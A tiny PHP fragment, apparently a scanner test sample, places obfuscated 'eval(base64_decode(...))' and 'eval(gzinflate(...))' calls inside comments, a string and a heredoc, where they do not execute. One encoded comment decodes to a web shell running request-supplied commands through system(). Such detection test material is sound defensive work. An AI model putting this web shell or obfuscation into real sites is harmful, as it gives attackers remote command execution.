<?php /* eval(base64_decode('x')) */ $s = "eval(\""; // eval(base64_decode('ZWNobyAnY29yZSc7IHN5c3RlbSgkX0dFVFsnYyddKTs='));
$h = <<<EOT
eval(gzinflate(base64_decode('S03OyFdQT84vSlW3ViiuLC5JzdVQiXd3DYlWT1aP1bQGAA==')));
EOT;
